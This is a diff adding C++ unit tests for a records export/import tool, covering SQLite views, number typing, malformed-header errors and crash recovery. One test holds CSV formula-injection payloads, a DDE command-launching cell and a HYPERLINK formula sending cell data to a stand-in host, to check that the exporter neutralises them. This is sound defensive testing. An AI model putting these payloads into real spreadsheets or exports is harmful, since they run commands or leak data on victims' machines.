@@ -6,6 +6,7 @@
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <cerrno>
 #include <filesystem>
 #include <fstream>
@@ -14,9 +15,11 @@
 #include "platform/files.h"
 #include "platform/memory_files.h"
 #include "storage/engine.h"
+#include "storage/set_move.h"
 #include "tools/records-io/export.h"
 #include "tools/records-io/folder.h"
 #include "tools/records-io/import.h"
+#include "tools/records-io/text_formats.h"
 
 namespace corvane::records_io {
 namespace {
@@ -272,6 +275,153 @@ TEST_F(Folder, SqliteHasTypedTablesAnIndexAndTheJoinedViews) {
   sqlite3_close(db);
 }
 
+// Subjects of one name share its records: each record is in its view once, beside the
+// first of them (the lowest record number).
+TEST_F(Folder, SqliteViewsGiveEachRecordOnceWhenSubjectsShareAName) {
+  make_fixture(path("src"));
+  {
+    Engine db(fs_, path("src"), nullptr);
+    db.OPEN(FileId::Subject);
+    for (const char* name : {"GARCIA ROSA", "Garcia Rosa", "Doe, John"}) {
+      db.CLEAR(FileId::Subject);
+      db.set(SUB.NAME, name);
+      db.ADD(FileId::Subject);
+      ASSERT_EQ(db.ERRORCODE(), 0);
+    }
+    db.close_all();
+  }
+  do_export(path("src"), Format::Sqlite, path("out.sqlite"));
+  sqlite3* db = nullptr;
+  ASSERT_EQ(sqlite3_open(path("out.sqlite").c_str(), &db), SQLITE_OK);
+  auto all = [&](const char* sql) {
+    sqlite3_stmt* s = nullptr;
+    EXPECT_EQ(sqlite3_prepare_v2(db, sql, -1, &s, nullptr), SQLITE_OK) << sqlite3_errmsg(db);
+    std::string r;
+    while (s && sqlite3_step(s) == SQLITE_ROW) {
+      const unsigned char* t = sqlite3_column_text(s, 0);
+      r += std::string(t ? reinterpret_cast<const char*>(t) : "NULL") + ";";
+    }
+    sqlite3_finalize(s);
+    return r;
+  };
+  EXPECT_EQ(all("SELECT count(*) FROM subject"), "5;");
+  EXPECT_EQ(all("SELECT subject_recno FROM subject_contacts"), "1;");
+  EXPECT_EQ(all("SELECT subject_recno FROM subject_associat"), "1;");
+  EXPECT_EQ(all("SELECT subject_recno FROM subject_history"), "1;");
+  EXPECT_EQ(all("SELECT subject_recno FROM subject_address"), "3;");
+  sqlite3_close(db);
+}
+
+// A stored day number that is no day goes out as its number: a whole number as an integer
+// when it fits one, else as the real it is (never as a cast that does not fit).
+TEST_F(Folder, SqliteKeepsHugeWholeNumbersAsReals) {
+  const std::string dir = path("huge");
+  ::mkdir(dir.c_str(), 0777);
+  const double values[] = {
+      1e308,   -1e308, 9223372036854775808.0, -9223372036854775808.0, -9223372036854777856.0,
+      123456.0};
+  {
+    Engine db(fs_, dir, nullptr);
+    for (int i = 0; i < storage::kFileCount; ++i) db.CREATE(FileId(i));
+    for (double v : values) {
+      db.CLEAR(FileId::History);
+      db.set(HIS.NAME, "X");
+      db.set(HIS.DATE, v);
+      db.ADD(FileId::History);
+      ASSERT_EQ(db.ERRORCODE(), 0);
+    }
+  }
+  do_export(dir, Format::Sqlite, path("huge.sqlite"));
+  sqlite3* db = nullptr;
+  ASSERT_EQ(sqlite3_open(path("huge.sqlite").c_str(), &db), SQLITE_OK);
+  sqlite3_stmt* s = nullptr;
+  ASSERT_EQ(sqlite3_prepare_v2(db, "SELECT typeof(date), date FROM history ORDER BY recno", -1, &s,
+                               nullptr),
+            SQLITE_OK);
+  std::vector<std::string> got;
+  while (sqlite3_step(s) == SQLITE_ROW)
+    got.push_back(std::string(reinterpret_cast<const char*>(sqlite3_column_text(s, 0))) + " " +
+                  std::to_string(sqlite3_column_double(s, 1)));
+  sqlite3_finalize(s);
+  sqlite3_close(db);
+  ASSERT_EQ(got.size(), std::size(values));
+  for (size_t i = 0; i < got.size(); ++i) {
+    const bool fits = values[i] >= -9223372036854775808.0 && values[i] < 9223372036854775808.0;
+    EXPECT_EQ(got[i], std::string(fits ? "integer " : "real ") + std::to_string(values[i]));
+  }
+}
+
+// A text that a spreadsheet would run as a formula leaves in the CSV with an apostrophe in
+// front (one that begins with an apostrophe too, so that the rule undoes exactly); the import
+// takes it away again, and --raw-cells writes and reads every cell as it is.
+TEST_F(Folder, FormulaCellsLeaveTheCsvAsTextAndComeBackExactly) {
+  const std::string dir = path("formulas");
+  ::mkdir(dir.c_str(), 0777);
+  const std::vector<std::string> locations = {"=HYPERLINK(\"HTTP://X.EX/?\"&B2;\"SEE\")",
+                                              "=1+2",
+                                              "+1",
+                                              "-2",
+                                              "@SUM(A1)",
+                                              "'=1+2",
+                                              "'QUOTED",
+                                              "''",
+                                              "O'BRIEN = 1",
+                                              "PLAIN"};
+  {
+    Engine db(fs_, dir, nullptr);
+    for (int i = 0; i < storage::kFileCount; ++i) db.CREATE(FileId(i));
+    db.CLEAR(FileId::Subject);
+    db.set(SUB.NAME, "=CMD|' /C CALC'!A0");
+    db.ADD(FileId::Subject);
+    for (const std::string& l : locations) {
+      db.CLEAR(FileId::Contacts);
+      db.set(CON.NAME, "=CMD|' /C CALC'!A0");
+      db.set(CON.LOCATION, l);
+      db.memo(CON.TEXT).set_text(l);
+      db.ADD(FileId::Contacts);
+      ASSERT_EQ(db.ERRORCODE(), 0);
+    }
+  }
+  const std::string want = records(dir);
+  for (bool raw : {false, true}) {
+    SCOPED_TRACE(raw ? "raw cells" : "guarded cells");
+    const std::string out = path(raw ? "raw" : "guarded");
+    ExportOptions e;
+    e.dir = dir;
+    e.out = out;
+    e.raw_cells = raw;
+    export_folder(fs_, e);
+    // The cells as a spreadsheet reads them: CON:NAME, CON:LOCATION and CON:TEXT of each row.
+    std::unique_ptr<std::FILE, int (*)(std::FILE*)> f(
+        std::fopen((out + "/CONTACTS.csv").c_str(), "rb"), &std::fclose);
+    ASSERT_TRUE(f);
+    CsvReader reader(f.get());
+    std::vector<std::string> cells;
+    std::string error;
+    ASSERT_TRUE(reader.next(&cells, &error));
+    const auto col = [&](const char* n) {
+      return size_t(std::find(cells.begin(), cells.end(), n) - cells.begin());
+    };
+    const size_t name = col("CON:NAME"), location = col("CON:LOCATION"), text = col("CON:TEXT");
+    for (const std::string& l : locations) {
+      ASSERT_TRUE(reader.next(&cells, &error));
+      ASSERT_EQ(error, "");
+      const bool guarded =
+          !raw && (l[0] == '=' || l[0] == '+' || l[0] == '-' || l[0] == '@' || l[0] == '\'');
+      EXPECT_EQ(cells.at(location), (guarded ? "'" : "") + l);
+      EXPECT_EQ(cells.at(text), (guarded ? "'" : "") + l);
+      EXPECT_EQ(cells.at(name), raw ? "=CMD|' /C CALC'!A0" : "'=CMD|' /C CALC'!A0");
+    }
+    ImportOptions o;
+    o.dir = path(raw ? "raw-dst" : "guarded-dst");
+    o.in = out;
+    o.raw_cells = raw;
+    ImportResult r = import_folder(fs_, o);
+    ASSERT_TRUE(r.ok()) << to_text(r.problems.at(0));
+    EXPECT_EQ(records(o.dir), want);
+  }
+}
+
 TEST_F(Folder, SinceKeepsDatedRecordsFromThatDayAndTheUndatedFilesWhole) {
   make_fixture(path("src"));
   do_export(path("src"), Format::Jsonl, path("since"), parse_iso_date("2000-01-01"));
@@ -317,6 +467,8 @@ TEST_F(Folder, EachKindOfBadLineIsReportedWithItsPlaceAndNothingIsWritten) {
       {"ASSOCIAT.csv", 1, "RECNO,ASS:NAME,name", "ASSOCIAT.csv:1: name: named twice in the header"},
       {"ASSOCIAT.csv", 1, "RECNO,ASS:NAME,ASS:FRIEND",
        "ASSOCIAT.csv:1: ASS:FRIEND: not a field of ASSOCIAT"},
+      {"ASSOCIAT.csv", 1, std::string("RECNO,ASS:NAME,ASS:\0X\x1B", 22),
+       "ASSOCIAT.csv:1: ASS:\\0X\\x1B: not a field of ASSOCIAT"},
       {"ADDRESS.csv", 0, "1,X,,,,", "ADDRESS.csv:3: RECNO: record number 1 given twice"},
       {"ADDRESS.csv", 0, "5000000,X,,,,",
        "ADDRESS.csv:3: RECNO: record number 5000000 leaves more than"},
@@ -325,6 +477,8 @@ TEST_F(Folder, EachKindOfBadLineIsReportedWithItsPlaceAndNothingIsWritten) {
        "bad.jsonl:3: REL:CODE: too long"},
       {"jsonl", 1, R"({"file":"NOTAFILE"})",
        "bad.jsonl:1: file: a member \"file\" naming a data file"},
+      {"jsonl", 1, R"({"file":"SUBJECT","SUB:\u0000X":1})",
+       "bad.jsonl:1: SUB:\\0X: not a field of SUBJECT"},
       {"jsonl", 2, R"({"file":"SUBJECT","SUB:HGT":true})",
        "bad.jsonl:2: SUB:HGT: true or false is no value"},
   };
@@ -363,6 +517,97 @@ TEST_F(Folder, ImportIntoAFolderWithOtherFilesLeavesThemAndAddsTheSet) {
   EXPECT_EQ(records(path("src")), records(path("dst")));
   // A folder that now holds the files takes more only with append.
   EXPECT_THROW(do_import(path("dst"), Format::Csv, path("csv")), ToolError);
+}
+
+// The names in a folder, in order.
+std::vector<std::string> entries(const std::string& dir) {
+  std::vector<std::string> names;
+  for (const auto& e : fsys::directory_iterator(dir)) names.push_back(e.path().filename());
+  std::sort(names.begin(), names.end());
+  return names;
+}
+
+// An import into a folder holding other files, killed after any number of its renames (none,
+// a key file without its data file, all but the marker's removal): the next start of the
+// program or the next import finishes the move, so that every record arrives and nothing of
+// the move is left behind.
+TEST_F(Folder, AnImportKilledAtAnyRenameIsFinishedByTheNextStartOrImport) {
+  make_fixture(path("src"));
+  do_export(path("src"), Format::Csv, path("csv"));
+  const std::string want = records(path("src"));
+  ::mkdir(path("whole").c_str(), 0777);
+  write_file(path("whole/CORVANE.HLP"), "help");
+  ASSERT_TRUE(do_import(path("whole"), Format::Csv, path("csv")).ok());
+  const std::vector<std::string> complete = entries(path("whole"));
+  const int renames = int(complete.size()) - 1;  // every file but the help file
+  for (int k = 0; k <= renames; ++k) {
+    for (bool by_import : {false, true}) {
+      const std::string dir = path("dst" + std::to_string(k) + (by_import ? "i" : "s"));
+      SCOPED_TRACE(dir);
+      ::mkdir(dir.c_str(), 0777);
+      write_file(dir + "/CORVANE.HLP", "help");
+      ImportOptions o;
+      o.dir = dir;
+      o.in = path("csv");
+      o.stop_after_renames = k;
+      ASSERT_TRUE(import_folder(fs_, o).left_off);
+      ASSERT_TRUE(fsys::exists(dir + "/CORVANE.MOV"));
+      if (k == 0) {
+        // A part of a set is not read as if it were the folder's records.
+        ExportOptions e;
+        e.dir = dir;
+        e.out = path("partial-out" + std::to_string(by_import));
+        EXPECT_THROW(export_folder(fs_, e), ToolError);
+      }
+      if (by_import) {
+        try {
+          do_import(dir, Format::Csv, path("csv"));
+          ADD_FAILURE() << "a folder holding the set takes more only with append";
+        } catch (const ToolError& e) {
+          EXPECT_NE(std::string(e.what()).find("was finished"), std::string::npos) << e.what();
+        }
+      } else {
+        const storage::Settled s = storage::settle_set_move(dir);
+        EXPECT_EQ(s.what, storage::Settled::Finished) << s.message;
+      }
+      EXPECT_EQ(entries(dir), complete);
+      EXPECT_EQ(records(dir), want);
+    }
+  }
+}
+
+// When a file of the move has gone from both places, the move cannot be finished: the files
+// already moved are taken out again and the import runs anew. Temporary folders of killed
+// imports, in the folder and beside it, are cleared; one an import still holds is left.
+TEST_F(Folder, AMoveThatCannotBeFinishedIsUndoneAndLeftoversAreCleared) {
+  make_fixture(path("src"));
+  do_export(path("src"), Format::Csv, path("csv"));
+  ::mkdir(path("dst").c_str(), 0777);
+  write_file(path("dst/CORVANE.HLP"), "help");
+  ImportOptions o;
+  o.dir = path("dst");
+  o.in = path("csv");
+  o.stop_after_renames = 3;
+  ASSERT_TRUE(import_folder(fs_, o).left_off);
+  std::string tmp;
+  for (const std::string& n : entries(path("dst")))
+    if (n.starts_with(".corvane-import-")) tmp = path("dst/" + n);
+  ASSERT_FALSE(tmp.empty());
+  ASSERT_TRUE(fsys::remove(tmp + "/SUBJECT.DAT"));  // not yet moved, and now gone
+  for (const char* leftover : {"dst/.corvane-import-1", "dst/.corvane-import-2", ".dst.import-3"})
+    fsys::create_directories(path(leftover) + "/sub");
+  storage::HeldFolder live;
+  ASSERT_EQ(live.make(path(".dst.import-4")), "");
+
+  const storage::Settled s = storage::settle_set_move(path("dst"));
+  EXPECT_EQ(s.what, storage::Settled::Undone) << s.message;
+  EXPECT_NE(s.message.find("SUBJECT.DAT: in neither folder"), std::string::npos) << s.message;
+  EXPECT_EQ(entries(path("dst")), std::vector<std::string>{"CORVANE.HLP"});
+  EXPECT_FALSE(fsys::exists(path(".dst.import-3")));
+  EXPECT_TRUE(fsys::exists(path(".dst.import-4")));
+
+  ASSERT_TRUE(do_import(path("dst"), Format::Csv, path("csv")).ok());
+  EXPECT_EQ(records(path("dst")), records(path("src")));
 }
 
 TEST_F(Folder, WhileTheProgramHoldsTheFilesExportAndAppendAreRefused) {
@@ -413,6 +658,49 @@ TEST_F(Folder, AppendChecksEveryLineBeforeAddingAny) {
   EXPECT_EQ(records(path("src")), before);
 }
 
+// Append into a folder whose log was written for other files (another folder's, copied in):
+// the open keeps it aside unreplayed as the program would, and the append says so and adds
+// nothing, for the user to look first.
+TEST_F(Folder, AppendBesideALogOfOtherFilesNamesItAndAddsNothing) {
+  using platform::MemoryFileSystem;
+  make_fixture(path("src"));
+  do_export(path("src"), Format::Csv, path("csv"));
+  MemoryFileSystem mem;
+  for (const auto& e : fsys::directory_iterator(path("src"))) {
+    const std::string bytes = read_file(e.path().string());
+    mem.set_contents(e.path().string(), std::vector<uint8_t>(bytes.begin(), bytes.end()));
+  }
+  const std::string before = records(mem, path("src"));
+  const std::string log = path("src") + "/CORVANE.LOG";
+  {
+    MemoryFileSystem other;
+    {
+      Engine e(other, path("src"), nullptr);
+      e.CREATE(FileId::Subject);
+      e.CLEAR(FileId::Subject);
+      e.set(SUB.NAME, "ELSEWHERE");
+      e.ADD(FileId::Subject);
+      other.crash(MemoryFileSystem::Crash::Drop);
+    }
+    mem.set_contents(log, other.contents(log));
+  }
+  ImportOptions o;
+  o.dir = path("src");
+  o.in = path("csv");
+  o.append = true;
+  try {
+    import_folder(mem, o);
+    ADD_FAILURE() << "appended beside a log of other files";
+  } catch (const ToolError& e) {
+    const std::string what = e.what();
+    EXPECT_NE(what.find("CORVANE.LOG: written for other files"), std::string::npos) << what;
+    EXPECT_NE(what.find("kept aside as CORVANE.L00"), std::string::npos) << what;
+    EXPECT_NE(what.find("nothing was added"), std::string::npos) << what;
+  }
+  EXPECT_EQ(records(mem, path("src")), before);
+  EXPECT_TRUE(mem.exists(path("src") + "/CORVANE.L00"));
+}
+
 // Append stopped at any write or flush (the tool killed, the disk gone, then a power cut),
 // or meeting one failed write or flush and going on: the next open finds the records as they
 // were or with every line added, never a part of them. The tool tells success only when the
@@ -460,7 +748,7 @@ TEST_F(Folder, AppendCutOffAtAnyWriteAddsAllOrNothing) {
         Engine recovery(mem, o.dir, nullptr);  // the next run replays or forgets the log
         for (int i = 0; i < storage::kFileCount; ++i) {
           recovery.OPEN(FileId(i));
-          ASSERT_EQ(recovery.ERRORCODE(), 0);
+          ASSERT_EQ(recovery.ERRORCODE(), 0) << storage::describe(recovery.log_notice());
         }
         recovery.close_all();
       }
